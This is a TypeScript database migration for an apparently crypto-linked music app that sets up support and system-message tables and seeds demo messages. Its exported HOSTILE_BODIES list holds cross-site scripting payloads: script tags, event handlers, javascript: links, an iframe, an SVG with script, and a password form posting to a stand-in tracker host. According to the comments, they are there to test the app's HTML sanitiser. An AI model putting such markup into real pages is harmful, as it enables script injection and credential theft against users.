// Customer service and system messages: the users' questions with their thread of follow-ups and
// operator replies, and the operators' messages with the seeded ones. Some seeded bodies carry hostile
// markup on purpose (script, event handlers, javascript: links, frames, an SVG with script), as a
// careless or compromised back office could send, so the app's sanitiser is exercised for real.

import type { Database } from 'better-sqlite3'
import type { Migration } from './types'

interface Texts {
  zh: string
  en: string
  kor: string
}

interface SeedMessage {
  title: Texts
  content: Texts
}

const same = (text: string): Texts => ({ zh: text, en: text, kor: text })

/** Markup that must show as text and formatting only: nothing may run or load from elsewhere. */
export const HOSTILE_BODIES: readonly string[] = [
  '<p>Scheduled maintenance tonight.</p><script>window.__hostile = (window.__hostile || 0) + 1; alert("script")</script>',
  '<p onclick="alert(\'click\')">Tap here for details</p><img src="javascript:alert(1)" onerror="alert(\'img\')" alt="notice">',
  '<p>Read the <a href="javascript:alert(\'link\')">announcement</a> or the <a href="https://tarvona.example/news">news page</a>.</p>',
  '<p>Video guide below.</p><iframe src="https://tracker.invalid/frame" onload="alert(\'frame\')"></iframe>',
  '<svg onload="alert(\'svg\')"><script>alert("svg script")</script><circle r="10"></circle></svg><p>Chart</p>',
  '<style>body{display:none}</style><form action="https://tracker.invalid/steal"><input name="password" placeholder="Your password"></form><p style="background:url(https://tracker.invalid/bg.png);color:#13a467">Green text</p>',
]

const HARMLESS: readonly SeedMessage[] = [
  {
    title: { zh: '欢迎来到 Tarvona', en: 'Welcome to Tarvona', kor: 'Tarvona에 오신 것을 환영합니다' },
    content: {
      zh: '<p>感谢注册！<b>每日听歌签到</b>可获得 TRV 奖励。</p><ul><li>完成实名认证</li><li>设置支付密码</li></ul>',
      en: '<p>Thank you for joining! The <b>daily listening sign-in</b> earns TRV.</p><ul><li>Verify your identity</li><li>Set a payment password</li></ul>',
      kor: '<p>가입해 주셔서 감사합니다! <b>매일 음악 출석</b>으로 TRV를 받을 수 있습니다.</p><ul><li>실명 인증을 완료하세요</li><li>결제 비밀번호를 설정하세요</li></ul>',
    },
  },
  {
    title: { zh: '提现到账时间说明', en: 'When withdrawals arrive', kor: '출금 도착 시간 안내' },
    content: {
      zh: '<p>USDT 提现在<strong>一个工作日内</strong>审核，之后通过 TRC20 网络发送。</p>',
      en: '<p>USDT withdrawals are reviewed <strong>within one working day</strong> and then sent over TRC20.</p>',
      kor: '<p>USDT 출금은 <strong>영업일 기준 1일 이내</strong>에 심사된 후 TRC20 네트워크로 전송됩니다.</p>',
    },
  },
  {
    title: { zh: '新版权等级上线', en: 'New copyright levels', kor: '새 저작권 등급 출시' },
    content: {
      zh: '<h3>V4 与 V5</h3><p>在生态页的<em>版权</em>中查看。</p>',
      en: '<h3>V4 and V5</h3><p>See them under <em>Copyright</em> on the Ecology tab.</p>',
      kor: '<h3>V4 및 V5</h3><p>생태 탭의 <em>저작권</em>에서 확인하세요.</p>',
    },
  },
  {
    title: { zh: '安全提醒', en: 'Security reminder', kor: '보안 알림' },
    content: {
      zh: '<p style="color:#f05454">客服不会索要您的密码或支付密码。</p>',
      en: '<p style="color:#f05454">Our service staff never ask for your password or payment password.</p>',
      kor: '<p style="color:#f05454">고객센터는 절대로 비밀번호나 결제 비밀번호를 묻지 않습니다.</p>',
    },
  },
]

// Enough messages for two pages of 15, newest last in this list.
const SEED_MESSAGES: readonly SeedMessage[] = [
  ...Array.from({ length: 8 }, (_, index) => ({
    title: {
      zh: `每周音乐精选 第 ${index + 1} 期`,
      en: `Weekly music picks no. ${index + 1}`,
      kor: `주간 음악 추천 ${index + 1}호`,
    },
    content: {
      zh: `<p>本周为您精选了 <b>${10 + index}</b> 首新歌，去首页听听吧。</p>`,
      en: `<p>This week we picked <b>${10 + index}</b> new songs for you; find them on Home.</p>`,
      kor: `<p>이번 주 <b>${10 + index}</b>곡의 새 노래를 골랐습니다. 홈에서 들어 보세요.</p>`,
    },
  })),
  ...HOSTILE_BODIES.map((body, index) => ({
    title: same(`Service notice ${index + 1}`),
    content: same(body),
  })),
  ...HARMLESS,
]

const DEMO_USER_ID = 1001

const SCHEMA = `
CREATE TABLE support_questions (
  id INTEGER PRIMARY KEY,
  user_id INTEGER NOT NULL REFERENCES users (id) ON DELETE CASCADE,
  problem_sn TEXT NOT NULL UNIQUE,
  problem TEXT NOT NULL,
  picture TEXT NOT NULL DEFAULT '',
  createtime INTEGER NOT NULL
);
CREATE INDEX support_questions_user ON support_questions (user_id, id);

-- One row per post after the question: a follow-up by its user or an operator's reply. An operator's
-- reply is written when the question comes in and shows once its time has come.
CREATE TABLE support_posts (
  id INTEGER PRIMARY KEY,
  question_id INTEGER NOT NULL REFERENCES support_questions (id) ON DELETE CASCADE,
  by_operator INTEGER NOT NULL CHECK (by_operator IN (0, 1)),
  author TEXT NOT NULL,
  content TEXT NOT NULL,
  picture TEXT NOT NULL DEFAULT '',
  createtime INTEGER NOT NULL
);
CREATE INDEX support_posts_question ON support_posts (question_id, createtime, id);

CREATE TABLE system_messages (
  id INTEGER PRIMARY KEY,
  title_zh TEXT NOT NULL,
  title_en TEXT NOT NULL,
  title_kor TEXT NOT NULL,
  content_zh TEXT NOT NULL,
  content_en TEXT NOT NULL,
  content_kor TEXT NOT NULL,
  createtime INTEGER NOT NULL
);
`

const DAY_SEC = 86_400

export const migration: Migration = {
  id: 60,
  name: 'support',
  up(sql: Database, now: number) {
    sql.exec(SCHEMA)
    const message = sql.prepare(
      `INSERT INTO system_messages (title_zh, title_en, title_kor, content_zh, content_en, content_kor, createtime)
       VALUES (?, ?, ?, ?, ?, ?, ?)`,
    )
    // Oldest first, so the newest has the highest id; a few hours apart.
    SEED_MESSAGES.forEach((seed, index) => {
      const age = (SEED_MESSAGES.length - index) * 7200
      message.run(
        seed.title.zh,
        seed.title.en,
        seed.title.kor,
        seed.content.zh,
        seed.content.en,
        seed.content.kor,
        now - age,
      )
    })

    // The demo user has one answered question to show.
    const asked = now - 2 * DAY_SEC
    const question = sql
      .prepare(`INSERT INTO support_questions (user_id, problem_sn, problem, createtime) VALUES (?, ?, ?, ?)`)
      .run(DEMO_USER_ID, 'Q20261230001', 'How long does a USDT withdrawal take to arrive?', asked)
    sql
      .prepare(
        `INSERT INTO support_posts (question_id, by_operator, author, content, createtime) VALUES (?, 1, ?, ?, ?)`,
      )
      .run(
        question.lastInsertRowid,
        'Service · Mia',
        'Withdrawals are reviewed within one working day and then sent over TRC20; the network usually confirms them within minutes.',
        asked + 3600,
      )
  },
}
